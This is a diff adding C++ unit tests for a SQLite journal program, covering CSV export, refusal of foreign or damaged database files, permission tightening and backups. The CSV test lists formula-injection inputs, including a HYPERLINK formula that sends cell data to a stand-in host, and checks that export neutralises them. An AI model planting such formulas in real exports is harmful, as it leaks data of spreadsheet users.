@@ -16,6 +16,7 @@
 #include <filesystem>
 #include <fstream>
 #include <functional>
+#include <optional>
 #include <set>
 #include <sstream>
 #include <string>
@@ -502,6 +503,42 @@ TEST_F(JournalTest, CsvOpensInASpreadsheet) {
     EXPECT_EQ(records[1][14], c.summary);
 }
 
+// Texts that may come from someone else's export: a spreadsheet must show them, not run them.
+TEST_F(JournalTest, CsvCellsNeverRunAsFormulas) {
+    struct Row {
+        const char* what;
+        std::string reason;
+        std::string cell;
+    };
+    const Row rows[] = {
+        {"a sum", "=1+1", "'=1+1"},
+        {"a link", "=HYPERLINK(\"http://x/\"&A1,\"点这里\")",
+         "'=HYPERLINK(\"http://x/\"&A1,\"点这里\")"},
+        {"an at sign", "@SUM(1,2)", "'@SUM(1,2)"},
+        {"a plus", "+1", "'+1"},
+        {"a minus", "-2+3", "'-2+3"},
+        {"a tab first", "\t=1", "'\t=1"},
+        {"a carriage return first", "\r=1", "'\r=1"},
+        {"an equals sign later", "问=答", "问=答"},
+        {"a NUL", std::string("甲\0乙", 7), "甲\xEF\xBF\xBD乙"},
+    };
+    Journal j(m_dir / "j.sqlite3");
+    for (const Row& r : rows) {
+        SCOPED_TRACE(r.what);
+        JournalCase c = FullCase(r.reason);
+        c.signs = r.reason;
+        j.Add(c);
+        std::stringstream out;
+        j.ExportCsv(out, {.limit = 1});
+        const std::string csv = out.str();
+        EXPECT_EQ(csv.find('\0'), std::string::npos);
+        const auto records = ReadQuotedCsv(csv.substr(3));
+        ASSERT_EQ(records.size(), 2u);
+        EXPECT_EQ(records[1][5], r.cell);
+        EXPECT_EQ(records[1][17], r.cell);
+    }
+}
+
 TEST_F(JournalTest, DamagedImportNamesTheLineAndImportsNothing) {
     Journal j(m_dir / "j.sqlite3");
     j.Add(FullCase("已有"));
@@ -553,43 +590,254 @@ TEST_F(JournalTest, DamagedImportNamesTheLineAndImportsNothing) {
     }
 }
 
-// Opening refuses these files and leaves them byte for byte as they were.
+// Opening, for writing or for reading, refuses these files and leaves them as they were:
+// the same bytes, no side files beside them, still in their own journal mode.
 TEST_F(JournalTest, RefusesFilesThatAreNotItsOwnAndLeavesThemAlone) {
     struct Row {
         const char* what;
         std::function<void(const fs::path&)> make;
         JournalError::Kind kind;
+        const char* says;
     };
     const Row rows[] = {
         {"a text file", [](const fs::path& f) { WriteBytes(f, "id,reason\n1,问事\n"); },
-         JournalError::Kind::NotAJournal},
+         JournalError::Kind::NotAJournal, "不是 SQLite 数据库"},
         {"a short binary file",
          [](const fs::path& f) { WriteBytes(f, std::string("SQLite\0", 7)); },
-         JournalError::Kind::NotAJournal},
+         JournalError::Kind::NotAJournal, "不是 SQLite 数据库"},
         {"another program's database",
          [](const fs::path& f) { RawSql(f, "CREATE TABLE songs(title TEXT);"); },
-         JournalError::Kind::NotAJournal},
+         JournalError::Kind::NotAJournal, "其他程序"},
+        {"another program's database with an id of its own",
+         [](const fs::path& f) { RawSql(f, "PRAGMA application_id = 7; CREATE TABLE t(x);"); },
+         JournalError::Kind::NotAJournal, "其他程序"},
+        // SQLite would make side files beside it and fold them back in on closing.
+        {"another program's database in write-ahead mode",
+         [](const fs::path& f) {
+             RawSql(f, "PRAGMA journal_mode = WAL; PRAGMA application_id = 7; CREATE TABLE t(x);");
+         },
+         JournalError::Kind::NotAJournal, "其他程序"},
+        // Most programs set no application id.
+        {"another program's database in write-ahead mode without an id",
+         [](const fs::path& f) { RawSql(f, "PRAGMA journal_mode = WAL; CREATE TABLE t(x);"); },
+         JournalError::Kind::NotAJournal, "其他程序"},
+        // Our mark, no version, and a table of the same name as ours: not made by us.
+        {"our mark on a database with tables of its own",
+         [](const fs::path& f) {
+             RawSql(f, "PRAGMA application_id = 1296583217; CREATE TABLE cases(x);");
+         },
+         JournalError::Kind::NotAJournal, "无法识别"},
+        {"a negative version",
+         [](const fs::path& f) {
+             Journal(f).Add(FullCase("负"));
+             RawSql(f, "PRAGMA journal_mode = DELETE; PRAGMA user_version = -1;");
+         },
+         JournalError::Kind::NotAJournal, "-1"},
         {"a journal from a newer version",
          [](const fs::path& f) {
              Journal(f).Add(FullCase("新版"));
              RawSql(f, "PRAGMA journal_mode = DELETE; PRAGMA user_version = 99;");
          },
-         JournalError::Kind::NewerSchema},
+         JournalError::Kind::NewerSchema, "99"},
+        {"a folder", [](const fs::path& f) { fs::create_directory(f); },
+         JournalError::Kind::NotAJournal, "不是普通文件"},
+        // Opening it for reading would wait for a writer that never comes.
+        {"a named pipe", [](const fs::path& f) { ASSERT_EQ(::mkfifo(f.c_str(), 0600), 0); },
+         JournalError::Kind::NotAJournal, "不是普通文件"},
+    };
+    for (const JournalAccess access : {JournalAccess::ReadWrite, JournalAccess::ReadOnly}) {
+        for (const Row& r : rows) {
+            SCOPED_TRACE(std::string(r.what) +
+                         (access == JournalAccess::ReadOnly ? " (read-only)" : ""));
+            const fs::path dir = m_dir / (access == JournalAccess::ReadOnly ? "ro" : "rw");
+            fs::create_directories(dir);
+            const fs::path file = dir / (std::string(r.what) + ".sqlite3");
+            r.make(file);
+            const bool regular = fs::is_regular_file(file);
+            const std::string before = regular ? ReadBytes(file) : std::string();
+            try {
+                Journal j(file, access);
+                ADD_FAILURE() << "opened";
+            } catch (const JournalError& e) {
+                EXPECT_EQ(e.kind(), r.kind) << e.what();
+                EXPECT_NE(std::string(e.what()).find(file.string()), std::string::npos) << e.what();
+                EXPECT_NE(std::string(e.what()).find(r.says), std::string::npos) << e.what();
+            }
+            if (regular) {
+                EXPECT_EQ(ReadBytes(file), before);
+            }
+            for (const char* side : {"-wal", "-shm", "-journal"}) {
+                EXPECT_FALSE(fs::exists(file.string() + side)) << side;
+            }
+        }
+    }
+}
+
+// Another program's database left by a crash with its newest pages still in the write-ahead
+// log: refused without folding the log into the file (which closing would do) or touching
+// either.
+TEST_F(JournalTest, RefusesAnotherProgramsDatabaseWithAPendingLog) {
+    const fs::path file = m_dir / "other.db";
+    const pid_t crashed = Spawn([&] {
+        sqlite3* other = nullptr;
+        const bool ok = sqlite3_open(file.c_str(), &other) == SQLITE_OK &&
+                        sqlite3_exec(other,
+                                     "PRAGMA journal_mode = WAL; PRAGMA wal_autocheckpoint = 0; "
+                                     "CREATE TABLE t(x); INSERT INTO t VALUES ('甲');",
+                                     nullptr, nullptr, nullptr) == SQLITE_OK;
+        ::_exit(ok ? 0 : 1);  // without closing, as a crash would
+        return ok;
+    });
+    ASSERT_EQ(Wait(crashed), 0);
+    const std::string db = ReadBytes(file);
+    const std::string wal = ReadBytes(file.string() + "-wal");
+    ASSERT_FALSE(wal.empty());
+    for (const JournalAccess access : {JournalAccess::ReadWrite, JournalAccess::ReadOnly}) {
+        try {
+            Journal j(file, access);
+            ADD_FAILURE() << "opened";
+        } catch (const JournalError& e) {
+            EXPECT_EQ(e.kind(), JournalError::Kind::NotAJournal) << e.what();
+        }
+        EXPECT_EQ(ReadBytes(file), db);
+        EXPECT_EQ(ReadBytes(file.string() + "-wal"), wal);
+    }
+}
+
+// Opening for reading makes nothing: a journal that does not exist yet reads as empty.
+TEST_F(JournalTest, ReadingAJournalNotMadeYetMakesNothing) {
+    const fs::path file = m_dir / "none" / "journal.sqlite3";
+    Journal j(file, JournalAccess::ReadOnly);
+    EXPECT_EQ(j.Count(), 0);
+    EXPECT_TRUE(j.List().empty());
+    EXPECT_FALSE(j.Get("00000000-0000-4000-8000-000000000000"));
+    EXPECT_FALSE(fs::exists(m_dir / "none"));
+    EXPECT_THROW(Journal(fs::path(), JournalAccess::ReadOnly), JournalError);
+    EXPECT_THROW(Journal(fs::path()), JournalError);
+}
+
+// A journal made readable by others before it was made private, side files included.
+TEST_F(JournalTest, LooseModesAreTightened) {
+    const fs::path file = m_dir / "j.sqlite3";
+    Journal writer(file);
+    writer.Add(FullCase("问事"));
+    ASSERT_TRUE(fs::exists(file.string() + "-wal"));
+    ::chmod(file.c_str(), 0644);
+    ::chmod((file.string() + "-wal").c_str(), 0664);
+    ::chmod((file.string() + "-shm").c_str(), 0644);
+    ::chmod(m_dir.c_str(), 0755);  // not the default journal's folder: left as the user made it
+    const Journal again(file);
+    EXPECT_EQ(Mode(file), 0600u);
+    EXPECT_EQ(Mode(file.string() + "-wal"), 0600u);
+    EXPECT_EQ(Mode(file.string() + "-shm"), 0600u);
+    EXPECT_EQ(Mode(m_dir), 0755u);
+    EXPECT_EQ(again.tightened().size(), 3u);
+    EXPECT_TRUE(Journal(file).tightened().empty()) << "told once";
+
+    // The default journal's folder is the program's own, and is made private too.
+    const char* saved = std::getenv("XDG_DATA_HOME");
+    const std::optional<std::string> xdg = saved ? std::optional<std::string>(saved) : std::nullopt;
+    ::setenv("XDG_DATA_HOME", (m_dir / "data").c_str(), 1);
+    fs::create_directories(m_dir / "data" / "meihua");
+    ::chmod((m_dir / "data" / "meihua").c_str(), 0755);
+    const fs::path defaultFile = m_dir / "data" / "meihua" / "journal.sqlite3";
+    Journal(defaultFile).Add(FullCase("默认"));
+    ::chmod(defaultFile.c_str(), 0640);
+    ::chmod((m_dir / "data" / "meihua").c_str(), 0755);
+    EXPECT_FALSE(Journal(defaultFile, JournalAccess::ReadOnly).tightened().empty());
+    EXPECT_EQ(Mode(defaultFile), 0600u);
+    EXPECT_EQ(Mode(m_dir / "data" / "meihua"), 0700u);
+    xdg ? ::setenv("XDG_DATA_HOME", xdg->c_str(), 1) : ::unsetenv("XDG_DATA_HOME");
+}
+
+// Each kind of damage the check must find, and a sound journal it must pass.
+TEST_F(JournalTest, CheckFindsDamage) {
+    struct Row {
+        const char* what;
+        std::function<void(const fs::path&)> damage;
+        const char* says;  ///< nullptr: sound
+    };
+    const Row rows[] = {
+        {"sound", [](const fs::path&) {}, nullptr},
+        {"a search row lost",
+         [](const fs::path& f) {
+             RawSql(f, "DELETE FROM case_search WHERE seq = (SELECT min(seq) FROM cases);");
+         },
+         "搜索表"},
+        {"the full-text index out of step",
+         [](const fs::path& f) {
+             RawSql(f, "DROP TRIGGER cases_text_update; UPDATE cases SET reason = '改过';");
+         },
+         "全文索引"},
+        {"pages overwritten",
+         [](const fs::path& f) {
+             std::fstream io(f, std::ios::in | std::ios::out | std::ios::binary);
+             io.seekp(4096 * 2);
+             io << std::string(4096 * 3, '\x5a');
+         },
+         "损坏"},
     };
     for (const Row& r : rows) {
         SCOPED_TRACE(r.what);
         const fs::path file = m_dir / (std::string(r.what) + ".sqlite3");
-        r.make(file);
-        const std::string before = ReadBytes(file);
-        try {
+        {
             Journal j(file);
-            ADD_FAILURE() << "opened";
-        } catch (const JournalError& e) {
-            EXPECT_EQ(e.kind(), r.kind) << e.what();
-            EXPECT_NE(std::string(e.what()).find(file.string()), std::string::npos) << e.what();
+            for (int i = 0; i < 50; ++i) j.Add(FullCase("问事" + std::to_string(i)));
         }
-        EXPECT_EQ(ReadBytes(file), before);
+        RawSql(file, "PRAGMA journal_mode = DELETE;");
+        r.damage(file);
+        try {
+            const std::optional<std::string> damage = Journal(file).Damage();
+            if (r.says == nullptr) {
+                EXPECT_FALSE(damage) << *damage;
+            } else {
+                ASSERT_TRUE(damage);
+                EXPECT_NE(damage->find(r.says), std::string::npos) << *damage;
+            }
+        } catch (const JournalError& e) {
+            // Damage that stops the journal from opening at all is told on opening.
+            EXPECT_NE(r.says, nullptr) << e.what();
+            EXPECT_NE(std::string(e.what()).find("损坏"), std::string::npos) << e.what();
+        }
     }
+}
+
+// The copy is a whole journal of its own, made while another process writes, and never
+// made over the journal itself.
+TEST_F(JournalTest, BackupIsAWholeJournal) {
+    const fs::path file = m_dir / "j.sqlite3";
+    Journal j(file);
+    for (int i = 0; i < 200; ++i) j.Add(FullCase("旧" + std::to_string(i)));
+    const pid_t writer = Spawn([&] {
+        Journal other(file);
+        for (int i = 0; i < 200; ++i) other.Add(FullCase("新" + std::to_string(i)));
+        return true;
+    });
+    const fs::path copy = m_dir / "copy.sqlite3";
+    j.Backup(copy);
+    EXPECT_EQ(Wait(writer), 0);
+    EXPECT_EQ(Mode(copy), 0600u);
+    EXPECT_FALSE(fs::exists(copy.string() + "-wal"));
+    Journal restored(copy, JournalAccess::ReadOnly);
+    EXPECT_FALSE(restored.Damage());
+    const std::int64_t kept = restored.Count();
+    EXPECT_GE(kept, 200);
+    EXPECT_LE(kept, 400);
+    EXPECT_EQ(restored.Count({.search = "旧"}), 200);
+
+    const std::string before = ReadBytes(file);
+    EXPECT_THROW(j.Backup(file), JournalError);
+    ASSERT_EQ(::link(file.c_str(), (m_dir / "hard").c_str()), 0);
+    EXPECT_THROW(j.Backup(m_dir / "hard"), JournalError);
+    EXPECT_THROW(j.Backup(m_dir / "missing" / "x"), JournalError);
+    // Through a link, so that a program that renamed over it would replace the link only.
+    ASSERT_EQ(::symlink("/dev/null", (m_dir / "null").c_str()), 0);
+    EXPECT_THROW(j.Backup(m_dir / "null"), JournalError);
+    EXPECT_EQ(j.Count(), 400);
+    std::set<std::string> names;
+    for (const auto& e : fs::directory_iterator(m_dir)) names.insert(e.path().filename());
+    EXPECT_EQ(names, (std::set<std::string>{"j.sqlite3", "j.sqlite3-wal", "j.sqlite3-shm",
+                                            "copy.sqlite3", "hard", "null"}));
 }
 
 // Root may write anywhere, so the refusal is tried as an unprivileged user when run as root.
